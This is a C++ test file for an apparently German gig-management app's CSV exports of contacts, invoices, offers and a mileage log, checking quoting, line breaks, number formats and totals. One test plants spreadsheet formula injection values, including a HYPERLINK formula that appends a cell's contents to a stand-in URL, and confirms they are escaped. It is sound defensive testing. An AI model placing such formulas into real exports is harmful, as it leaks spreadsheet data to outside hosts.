// The CSV exports, read back by Python's csv module.

#include "services/export_service.h"

#include "export_test_data.h"
#include "i18n.h"

using namespace export_test_data;
using namespace models;
namespace ex = export_service;

namespace {

/// Python's csv module reads the file (after checking the byte-order mark) and prints its records.
const QString READ_CSV = QStringLiteral(R"(
import csv, json, sys
raw = open(sys.argv[1], 'rb').read()
assert raw.startswith(b'\xef\xbb\xbf'), 'no byte-order mark'
with open(sys.argv[1], newline='', encoding='utf-8-sig') as f:
    rows = list(csv.reader(f, delimiter=';'))
print(json.dumps({'result': rows}))
)");

// Runs READ_CSV on the file and turns the nested JSON array it prints into one QStringList per
// record. Tests therefore compare decoded field values, because Python's csv reader has already
// undone the quoting, the doubled quotes and the line breaks inside fields. An empty field becomes
// an empty QString, which compares equal to the {} entries of the expected tables.
std::vector<QStringList> read_back(const QString& path)
{
    std::vector<QStringList> rows;
    for (const QJsonValue row : python_json(READ_CSV, path).toArray()) {
        QStringList fields;
        for (const QJsonValue field : row.toArray())
            fields << field.toString();
        rows.push_back(fields);
    }
    return rows;
}

/// The number of records of the raw file when every record ends in CR LF and no bare CR or LF
/// stands outside a quoted field; -1 otherwise.
int crlf_records(const QByteArray& raw)
{
    // A doubled quote inside a quoted field toggles the flag twice. So "Der ""Keller"" Club"
    // opens, stays quoted through both pairs and closes at its last quote. Line breaks seen while
    // quoted belong to the field and are neither counted nor rejected.
    bool quoted = false;
    int records = 0;
    for (qsizetype i = 0; i < raw.size(); ++i) {
        const char c = raw[i];
        if (c == '"')
            quoted = !quoted;
        else if (!quoted && c == '\r') {
            if (i + 1 >= raw.size() || raw[i + 1] != '\n')
                return -1;
            ++records;
            // Skips the LF of the pair, so the next pass does not take it for a bare line feed.
            ++i;
        } else if (!quoted && c == '\n')
            return -1;
    }
    // A file whose last record lacks its CR LF gives -1 even when earlier records were counted,
    // and so does an empty file.
    return raw.endsWith("\r\n") ? records : -1;
}

// Each test gets two profiles: owner, whose data is exported, and other, whose records are
// inserted only to show that exports leave them out.
class ExportCsvTest : public testing_support::DatabaseTest {
  protected:
    void SetUp() override
    {
        DatabaseTest::SetUp();
        owner = profile().id;
        other = profile(QStringLiteral("Someone else")).id;
    }

    // Profile ids, 0 until SetUp assigns them.
    qint64 owner = 0;
    qint64 other = 0;
};

// The German column titles of the contact export, in column order. Tests index fields by this
// order, so rows[1][5] is Telefon and rows[1][13] is Notizen. They hold only while the language is
// German; the English test reads other titles.
QStringList contact_header()
{
    return {QStringLiteral("Name"),      QStringLiteral("Unternehmen"), QStringLiteral("Typ"),
            QStringLiteral("E-Mail"),    QStringLiteral("E-Mail 2"),    QStringLiteral("Telefon"),
            QStringLiteral("Telefon 2"), QStringLiteral("Adresse"),     QStringLiteral("PLZ"),
            QStringLiteral("Stadt"),     QStringLiteral("Land"),        QStringLiteral("Website"),
            QStringLiteral("Bewertung"), QStringLiteral("Notizen")};
}

} // namespace

// Four of the owner's contacts are exported; the soft-deleted one and the other profile's one are
// not. The expected order Berta, Zora Quell, anna, Ärzteband puts upper case before lower case and
// Ä after both, which matches ordering by code point and not a German collation.
TEST_F(ExportCsvTest, ContactsRoundTripWithQuotesSeparatorsAndLineBreaks)
{
    Contact full;
    full.profile_id = owner;
    full.name = QStringLiteral("Zora Quell");
    // Quotes in a value must be doubled inside a quoted field.
    full.company = QStringLiteral("Der \"Keller\" Club");
    full.contact_type = ContactType::CLUB;
    full.email = QStringLiteral("zora@example.org");
    full.email2 = QStringLiteral("z@example.org");
    full.phone = QStringLiteral("+49 30 1234");
    full.phone2 = QStringLiteral("0151 999");
    // A CR LF inside a value must come back unchanged, so it has to stay inside quotes rather than
    // end the record.
    full.address = QStringLiteral("Hinterhof 3\r\nAufgang B");
    full.postal_code = QStringLiteral("10115");
    full.city = QStringLiteral("Berlin");
    full.website = QStringLiteral("https://keller.example");
    full.rating = 4;
    // One field mixes the separator, quotes and a bare LF.
    full.notes = QStringLiteral("Ruft an; \"nie\" vor 12\nBühne klein");
    insert(full);

    Contact plain;
    plain.profile_id = owner;
    plain.name = QStringLiteral("anna");
    // A rating of 0 is exported as an empty Bewertung field, while rating 4 gives "4".
    plain.rating = 0;
    // With country set to nullopt, Land stays empty. Contacts that leave country unset, like full
    // and those made by contact(), export Deutschland.
    plain.country = std::nullopt;
    insert(plain);
    contact(owner, QStringLiteral("Ärzteband"));
    contact(owner, QStringLiteral("Berta"));
    Contact gone = contact(owner, QStringLiteral("Gelöscht"));
    db_session([&](Session& s) {
        // Sets deleted_at straight in the table, marking this contact deleted without a model
        // call; it must be missing from the export.
        s.exec(QStringLiteral("UPDATE contacts SET deleted_at = '2025-01-01 00:00:00.000000' WHERE id = ?"), {gone.id});
    });
    // Belongs to the other profile and must not appear.
    contact(other, QStringLiteral("Fremd"));

    const QString path = out_path(QStringLiteral("kontakte.csv"));
    // The export returns the path it wrote to.
    EXPECT_EQ(ex::export_contacts_csv(owner, path), path);

    // Type is exported as a lower-case word: club for ContactType::CLUB, and other for plain,
    // which sets no type.
    const std::vector<QStringList> expected{
        contact_header(),
        {QStringLiteral("Berta"),
         {},
         QStringLiteral("other"),
         {},
         {},
         {},
         {},
         {},
         {},
         {},
         QStringLiteral("Deutschland"),
         {},
         {},
         {}},
        {QStringLiteral("Zora Quell"), QStringLiteral("Der \"Keller\" Club"), QStringLiteral("club"),
         QStringLiteral("zora@example.org"), QStringLiteral("z@example.org"), QStringLiteral("+49 30 1234"),
         QStringLiteral("0151 999"), QStringLiteral("Hinterhof 3\r\nAufgang B"), QStringLiteral("10115"),
         QStringLiteral("Berlin"), QStringLiteral("Deutschland"), QStringLiteral("https://keller.example"),
         QStringLiteral("4"), QStringLiteral("Ruft an; \"nie\" vor 12\nBühne klein")},
        {QStringLiteral("anna"), {}, QStringLiteral("other"), {}, {}, {}, {}, {}, {}, {}, {}, {}, {}, {}},
        {QStringLiteral("Ärzteband"),
         {},
         QStringLiteral("other"),
         {},
         {},
         {},
         {},
         {},
         {},
         {},
         QStringLiteral("Deutschland"),
         {},
         {},
         {}},
    };
    // The address comes back with its CR LF and the notes with their quotes, semicolon and LF, all
    // inside single fields.
    EXPECT_EQ(read_back(path), expected);

    const QByteArray raw = testing_support::read_file(path);
    // The file starts with a UTF-8 byte-order mark, and the header titles are written bare, each
    // followed by a semicolon.
    EXPECT_TRUE(raw.startsWith("\xEF\xBB\xBFName;Unternehmen;Typ;"));
    // There are five records, the header and four contacts. The CR LF in the address and the LF in
    // the notes lie inside quotes and add no records.
    EXPECT_EQ(crlf_records(raw), 5);
    // The company field is wrapped in quotes, with each inner quote doubled.
    EXPECT_TRUE(raw.contains(";\"Der \"\"Keller\"\" Club\";club;")) << raw.toStdString();
    // Empty fields have nothing between their separators, not "", and the record is framed by CR
    // LF on both sides.
    EXPECT_TRUE(raw.contains("\r\nanna;;other;;;;;;;;;;;\r\n")) << "empty fields are bare";
}

// For 2025, three of the owner's invoices remain; the 2024 one, the other profile's and the
// soft-deleted one drop out. The paid amount sums every payment of an invoice, and the open amount
// is gross minus paid.
TEST_F(ExportCsvTest, InvoicesShowPaidAndOpenAmountsAndFilterByYear)
{
    const qint64 club = contact(owner, QStringLiteral("Club Kellerwerk")).id;
    const qint64 foreign = contact(other, QStringLiteral("Fremd")).id;
    // Inserts an invoice due 14 days after its date, with tax taken as gross minus net, for
    // example 1190 - 1000 = 190.
    const auto invoice = [&](qint64 contact_id, const QString& number, QDate date, double net, double gross,
                             InvoiceStatus status) {
        Invoice inv;
        inv.contact_id = contact_id;
        inv.invoice_number = number;
        inv.date = date;
        inv.due_date = date.addDays(14);
        inv.amount_net = net;
        inv.amount_tax = gross - net;
        inv.amount_gross = gross;
        inv.status = status;
        return insert(inv);
    };
    // Every payment gets the same date; only its amount matters here.
    const auto pay = [](qint64 invoice_id, double amount) {
        Payment p;
        p.invoice_id = invoice_id;
        p.date = QDate(2025, 7, 1);
        p.amount = amount;
        insert(p);
    };
    const Invoice over =
        invoice(club, QStringLiteral("RE-2025-002"), QDate(2025, 6, 20), 100.0, 119.0, InvoiceStatus::PAID);
    // 100 + 50 = 150 is paid against a gross of 119. The export shows 150,00 paid and 0,00 open,
    // not -31,00.
    pay(over.id, 100.0);
    pay(over.id, 50.0);
    const Invoice partial =
        invoice(club, QStringLiteral("RE-2025-001"), QDate(2025, 3, 1), 1000.0, 1190.0, InvoiceStatus::PARTIAL);
    // 1190 - 190,50 leaves 999,50 open.
    pay(partial.id, 190.5);
    Invoice none = invoice(club, QStringLiteral("RE-2025-003"), QDate(2025, 12, 31), 0.0, 0.0, InvoiceStatus::DRAFT);
    db_session([&](Session& s) {
        // With gross and due date NULL in the table, Brutto and Fällig are empty, while net, tax,
        // paid and open show 0,00.
        s.exec(QStringLiteral("UPDATE invoices SET amount_gross = NULL, due_date = NULL WHERE id = ?"), {none.id});
    });
    // The last day of 2024 falls outside the 2025 filter, while RE-2025-003 on the last day of
    // 2025 is kept.
    invoice(club, QStringLiteral("RE-2024-009"), QDate(2024, 12, 31), 10.0, 11.9, InvoiceStatus::SENT);
    invoice(foreign, QStringLiteral("RE-2025-077"), QDate(2025, 5, 5), 10.0, 11.9, InvoiceStatus::SENT);
    const Invoice gone =
        invoice(club, QStringLiteral("RE-2025-004"), QDate(2025, 5, 5), 10.0, 11.9, InvoiceStatus::CANCELLED);
    db_session([&](Session& s) {
        s.exec(QStringLiteral("UPDATE invoices SET deleted_at = '2025-06-01 00:00:00.000000' WHERE id = ?"), {gone.id});
    });

    const QString path = out_path(QStringLiteral("rechnungen.csv"));
    ex::export_invoices_csv(owner, 2025, path);
    // Dates are written as dd.MM.yyyy, and amounts with a decimal comma and two places. The due
    // date of 01.03.2025 plus 14 days gives 15.03.2025.
    const std::vector<QStringList> expected{
        {QStringLiteral("Rechnungsnummer"), QStringLiteral("Datum"), QStringLiteral("Fällig"),
         QStringLiteral("Kontakt"), QStringLiteral("Status"), QStringLiteral("Netto (€)"), QStringLiteral("MwSt. (€)"),
         QStringLiteral("Brutto (€)"), QStringLiteral("Bezahlt (€)"), QStringLiteral("Offen (€)")},
        {QStringLiteral("RE-2025-001"), QStringLiteral("01.03.2025"), QStringLiteral("15.03.2025"),
         QStringLiteral("Club Kellerwerk"), QStringLiteral("partial"), QStringLiteral("1000,00"),
         QStringLiteral("190,00"), QStringLiteral("1190,00"), QStringLiteral("190,50"), QStringLiteral("999,50")},
        {QStringLiteral("RE-2025-002"), QStringLiteral("20.06.2025"), QStringLiteral("04.07.2025"),
         QStringLiteral("Club Kellerwerk"), QStringLiteral("paid"), QStringLiteral("100,00"), QStringLiteral("19,00"),
         QStringLiteral("119,00"), QStringLiteral("150,00"), QStringLiteral("0,00")},
        {QStringLiteral("RE-2025-003"),
         QStringLiteral("31.12.2025"),
         {},
         QStringLiteral("Club Kellerwerk"),
         QStringLiteral("draft"),
         QStringLiteral("0,00"),
         QStringLiteral("0,00"),
         {},
         QStringLiteral("0,00"),
         QStringLiteral("0,00")},
    };
    EXPECT_EQ(read_back(path), expected);

    // A nullopt year exports every year and overwrites the earlier file at the same path.
    ex::export_invoices_csv(owner, std::nullopt, path);
    const auto all_years = read_back(path);
    // The header plus four invoices: the three of 2025 and RE-2024-009, which comes first.
    ASSERT_EQ(all_years.size(), 5u);
    EXPECT_EQ(all_years[1][0], QStringLiteral("RE-2024-009"));
}

// Offer totals are built from the items. Net sums quantity times unit price, and tax is taken for
// each item at that item's own rate.
TEST_F(ExportCsvTest, OffersTaxEachItemAtItsOwnRate)
{
    const qint64 club = contact(owner, QStringLiteral("Club Kellerwerk")).id;
    Gig gig;
    gig.profile_id = owner;
    // The semicolon in the title makes the Gig field need quoting.
    gig.title = QStringLiteral("Sommerfest; Open Air");
    gig.date = QDate(2025, 8, 2);
    gig = insert(gig);
    // Inserts an offer valid for 30 days, with one item for each (quantity, unit price, rate)
    // tuple, positioned from 0 in the given order.
    const auto offer = [&](const QString& number, QDate date, std::optional<qint64> gig_id,
                           std::vector<std::tuple<double, double, double>> items) {
        Offer o;
        o.contact_id = club;
        o.offer_number = number;
        o.date = date;
        o.valid_until = date.addDays(30);
        o.gig_id = gig_id;
        o = insert(o);
        qint64 position = 0;
        for (const auto& [quantity, price, rate] : items) {
            OfferItem item;
            item.offer_id = o.id;
            item.description = QStringLiteral("Posten");
            item.quantity = quantity;
            item.unit_price = price;
            item.tax_rate = rate;
            item.position = position++;
            insert(item);
        }
    };
    // Net is 2 x 100 + 1 x 50 + 0 x 80 = 250,00, and the gig's title fills the Gig column.
    offer(QStringLiteral("ANG-2025-002"), QDate(2025, 5, 1), gig.id,
          {{2, 100.0, 19.0}, {1, 50.0, 7.0}, {0, 80.0, 19.0}});
    // An offer without items exports 0,00 in all three amounts and an empty Gig column.
    offer(QStringLiteral("ANG-2025-001"), QDate(2025, 4, 1), std::nullopt, {});
    offer(QStringLiteral("ANG-2025-003"), QDate(2025, 6, 1), std::nullopt, {{1.5, 0.25, 19.0}});
    // Dated 2026, so the 2025 filter drops it.
    offer(QStringLiteral("ANG-2026-001"), QDate(2026, 1, 2), std::nullopt, {{1, 1.0, 19.0}});

    const QString path = out_path(QStringLiteral("angebote.csv"));
    ex::export_offers_csv(owner, 2025, path);
    // Offers that never set a status export draft. Gültig bis is the date plus 30 days, for
    // example 01.05.2025 + 30 = 31.05.2025.
    const std::vector<QStringList> expected{
        {QStringLiteral("Angebotsnummer"), QStringLiteral("Datum"), QStringLiteral("Gültig bis"),
         QStringLiteral("Kontakt"), QStringLiteral("Gig"), QStringLiteral("Status"), QStringLiteral("Netto (€)"),
         QStringLiteral("MwSt. (€)"), QStringLiteral("Brutto (€)")},
        {QStringLiteral("ANG-2025-001"),
         QStringLiteral("01.04.2025"),
         QStringLiteral("01.05.2025"),
         QStringLiteral("Club Kellerwerk"),
         {},
         QStringLiteral("draft"),
         QStringLiteral("0,00"),
         QStringLiteral("0,00"),
         QStringLiteral("0,00")},
        // 2 x 100 at 19 % and 1 x 50 at 7 %: VAT 38,00 + 3,50; the item of quantity 0 adds nothing.
        {QStringLiteral("ANG-2025-002"), QStringLiteral("01.05.2025"), QStringLiteral("31.05.2025"),
         QStringLiteral("Club Kellerwerk"), QStringLiteral("Sommerfest; Open Air"), QStringLiteral("draft"),
         QStringLiteral("250,00"), QStringLiteral("41,50"), QStringLiteral("291,50")},
        // 0,375 net: the tie goes to the even cent.
        {QStringLiteral("ANG-2025-003"),
         QStringLiteral("01.06.2025"),
         QStringLiteral("01.07.2025"),
         QStringLiteral("Club Kellerwerk"),
         {},
         QStringLiteral("draft"),
         QStringLiteral("0,38"),
         QStringLiteral("0,07"),
         QStringLiteral("0,45")},
    };
    EXPECT_EQ(read_back(path), expected);
}

// Only gigs of the year whose distance is neither none nor 0 are listed, in date order, and
// cancelled gigs are included. A missing or zero rate is exported as 0,30 €/km. The last record is
// a GESAMT row with the summed kilometres and costs.
TEST_F(ExportCsvTest, MileageLogWithDefaultRateAndTotals)
{
    // Inserts an owner's gig at one fixed venue, so every row shares its Location and Stadt; the
    // status defaults to confirmed.
    const auto gig = [&](const QString& title, QDate date, std::optional<double> km, std::optional<double> rate,
                         GigStatus status = GigStatus::CONFIRMED) {
        Gig g;
        g.profile_id = owner;
        g.title = title;
        g.date = date;
        g.location_name = QStringLiteral("Halle \"Nord\"");
        g.location_city = QStringLiteral("Kiel");
        g.travel_km = km;
        g.travel_rate = rate;
        g.status = status;
        return insert(g);
    };
    // 80,5 x 0,42 = 33,81, listed although the gig is cancelled.
    gig(QStringLiteral("Stadtfest"), QDate(2025, 9, 1), 80.5, 0.42, GigStatus::CANCELLED);
    // The rate 0,0 is shown as 0,30, giving 125 x 0,30 = 37,50.
    gig(QStringLiteral("Hochzeit"), QDate(2025, 6, 14), 125, 0.0);
    // No rate also gives 0,30, so 10 x 0,30 = 3,00; an inquiry is still listed.
    gig(QStringLiteral("Ohne Satz"), QDate(2025, 7, 1), 10, std::nullopt, GigStatus::INQUIRY);
    // 0 km keeps this gig out of the log.
    gig(QStringLiteral("Zu Fuß"), QDate(2025, 7, 2), 0, 0.3);
    // A missing distance keeps this gig out as well.
    gig(QStringLiteral("Ohne km"), QDate(2025, 7, 3), std::nullopt, 0.3);
    gig(QStringLiteral("Vorjahr"), QDate(2024, 7, 3), 50, 0.3);

    const QString path = out_path(QStringLiteral("fahrtenbuch.csv"));
    ex::export_fahrtenbuch_csv(owner, 2025, path);
    // Kilometres carry one decimal, rate and costs two. The totals are 125 + 10 + 80,5 = 215,5 km
    // and 37,50 + 3,00 + 33,81 = 74,31 €.
    const std::vector<QStringList> expected{
        {QStringLiteral("Datum"), QStringLiteral("Gig"), QStringLiteral("Location"), QStringLiteral("Stadt"),
         QStringLiteral("Status"), QStringLiteral("Kilometer"), QStringLiteral("Satz (€/km)"),
         QStringLiteral("Fahrtkosten (€)")},
        {QStringLiteral("14.06.2025"), QStringLiteral("Hochzeit"), QStringLiteral("Halle \"Nord\""),
         QStringLiteral("Kiel"), QStringLiteral("confirmed"), QStringLiteral("125,0"), QStringLiteral("0,30"),
         QStringLiteral("37,50")},
        {QStringLiteral("01.07.2025"), QStringLiteral("Ohne Satz"), QStringLiteral("Halle \"Nord\""),
         QStringLiteral("Kiel"), QStringLiteral("inquiry"), QStringLiteral("10,0"), QStringLiteral("0,30"),
         QStringLiteral("3,00")},
        {QStringLiteral("01.09.2025"), QStringLiteral("Stadtfest"), QStringLiteral("Halle \"Nord\""),
         QStringLiteral("Kiel"), QStringLiteral("cancelled"), QStringLiteral("80,5"), QStringLiteral("0,42"),
         QStringLiteral("33,81")},
        {{}, {}, {}, {}, QStringLiteral("GESAMT"), QStringLiteral("215,5"), {}, QStringLiteral("74,31")},
    };
    EXPECT_EQ(read_back(path), expected);

    // A year without gigs still gets the header and a total row of zeros.
    ex::export_fahrtenbuch_csv(owner, 2023, path);
    EXPECT_EQ(read_back(path),
              (std::vector<QStringList>{
                  expected.front(),
                  {{}, {}, {}, {}, QStringLiteral("GESAMT"), QStringLiteral("0,0"), {}, QStringLiteral("0,00")}}));
    // The header and the total make two CR LF records.
    EXPECT_EQ(crlf_records(testing_support::read_file(path)), 2);
}

// Across all four exports, text starting with =, +, @, - or a tab gets a leading apostrophe, so a
// spreadsheet shows it as text. Phone values and amount columns keep their leading sign.
TEST_F(ExportCsvTest, UserTextThatASpreadsheetWouldRunIsWrittenAsText)
{
    const QString link = QStringLiteral("=HYPERLINK(\"https://x.example/?\"&B2;\"Zahlungsdetails\")");
    Contact c;
    c.profile_id = owner;
    c.name = link;
    c.company = QStringLiteral("+Firma");
    // Both phone fields come back unchanged, even "-1+1".
    c.phone = QStringLiteral("+49 30 1234-5");
    c.phone2 = QStringLiteral("-1+1");
    c.city = QStringLiteral("@Stadt");
    // A leading tab is treated like =.
    c.notes = QStringLiteral("\t=1");
    c = insert(c);

    Invoice inv;
    inv.contact_id = c.id;
    // The invoice number is text and gets the apostrophe; the negative amounts below do not.
    inv.invoice_number = QStringLiteral("-RE-2025-001");
    inv.date = QDate(2025, 3, 1);
    inv.amount_net = -12.5; // a credit: the number column keeps its minus
    inv.amount_tax = 0.0;
    inv.amount_gross = -12.5;
    inv.status = InvoiceStatus::DRAFT;
    insert(inv);

    Gig g;
    g.profile_id = owner;
    g.title = QStringLiteral("=1+1");
    g.date = QDate(2025, 3, 2);
    g.location_name = QStringLiteral("@Halle");
    g.location_city = QStringLiteral("-Kiel");
    g.travel_km = 10;
    g = insert(g);
    Offer o;
    o.contact_id = c.id;
    o.offer_number = QStringLiteral("+ANG");
    o.date = QDate(2025, 3, 3);
    o.gig_id = g.id;
    insert(o);

    const QString path = out_path(QStringLiteral("out.csv"));
    ex::export_contacts_csv(owner, path);
    auto rows = read_back(path);
    ASSERT_EQ(rows.size(), 2u);
    // The apostrophe is prepended, and the quotes and semicolon inside the formula survive through
    // CSV quoting.
    EXPECT_EQ(rows[1][0], QLatin1Char('\'') + link);
    EXPECT_EQ(rows[1][1], QStringLiteral("'+Firma"));
    EXPECT_EQ(rows[1][5], QStringLiteral("+49 30 1234-5"));
    EXPECT_EQ(rows[1][6], QStringLiteral("-1+1"));
    EXPECT_EQ(rows[1][9], QStringLiteral("'@Stadt"));
    EXPECT_EQ(rows[1][13], QStringLiteral("'\t=1"));

    ex::export_invoices_csv(owner, 2025, path);
    rows = read_back(path);
    ASSERT_EQ(rows.size(), 2u);
    // The escaped contact name is repeated in the Kontakt column, and Fällig is empty because no
    // due date was set.
    EXPECT_EQ(rows[1].mid(0, 8), (QStringList{QStringLiteral("'-RE-2025-001"), QStringLiteral("01.03.2025"), {},
                                              QLatin1Char('\'') + link, QStringLiteral("draft"),
                                              QStringLiteral("-12,50"), QStringLiteral("0,00"),
                                              QStringLiteral("-12,50")}));

    ex::export_offers_csv(owner, 2025, path);
    rows = read_back(path);
    ASSERT_EQ(rows.size(), 2u);
    // The Gig column carries the title with its apostrophe, and Gültig bis is empty because no
    // validity date was given.
    EXPECT_EQ(rows[1].mid(0, 5), (QStringList{QStringLiteral("'+ANG"), QStringLiteral("03.03.2025"), {},
                                              QLatin1Char('\'') + link, QStringLiteral("'=1+1")}));

    ex::export_fahrtenbuch_csv(owner, 2025, path);
    rows = read_back(path);
    // The header, the one gig with 10 km, and the total.
    ASSERT_EQ(rows.size(), 3u);
    EXPECT_EQ(rows[1].mid(0, 4), (QStringList{QStringLiteral("02.03.2025"), QStringLiteral("'=1+1"),
                                              QStringLiteral("'@Halle"), QStringLiteral("'-Kiel")}));
}

// English translates the headers and the total label, but numbers keep the decimal comma and no
// thousands separator. 1234,25 km shows as 1234,2, and 1234,25 x 0,50 = 617,125 shows as 617,12;
// both ties go to the even digit.
TEST_F(ExportCsvTest, EnglishHeadersKeepTheNumberForms)
{
    i18n::save_lang(QStringLiteral("en"));
    Gig g;
    g.profile_id = owner;
    g.title = QStringLiteral("Gig");
    g.date = QDate(2025, 6, 14);
    g.travel_km = 1234.25;
    g.travel_rate = 0.5;
    insert(g);
    const QString path = out_path(QStringLiteral("log.csv"));
    ex::export_fahrtenbuch_csv(owner, 2025, path);
    const auto rows = read_back(path);
    ASSERT_EQ(rows.size(), 3u);
    EXPECT_EQ(rows[0], (QStringList{QStringLiteral("Date"), QStringLiteral("Gig"), QStringLiteral("Venue"),
                                    QStringLiteral("City"), QStringLiteral("Status"), QStringLiteral("Kilometers"),
                                    QStringLiteral("Rate (€/km)"), QStringLiteral("Travel costs (€)")}));
    EXPECT_EQ(rows[1].mid(5),
              (QStringList{QStringLiteral("1234,2"), QStringLiteral("0,50"), QStringLiteral("617,12")}));
    EXPECT_EQ(rows[2][4], QStringLiteral("TOTAL"));

    // The contact export's headers switch language too.
    ex::export_contacts_csv(owner, path);
    EXPECT_EQ(read_back(path).front().mid(0, 3),
              (QStringList{QStringLiteral("Name"), QStringLiteral("Company"), QStringLiteral("Type")}));
}

// The target folder does not exist, so the export throws std::runtime_error and leaves no file
// behind.
TEST_F(ExportCsvTest, UnwritablePathRaisesAndKeepsNothing)
{
    const QString path = out_path(QStringLiteral("missing-folder/kontakte.csv"));
    EXPECT_THROW(ex::export_contacts_csv(owner, path), std::runtime_error);
    EXPECT_FALSE(QFile::exists(path));
}
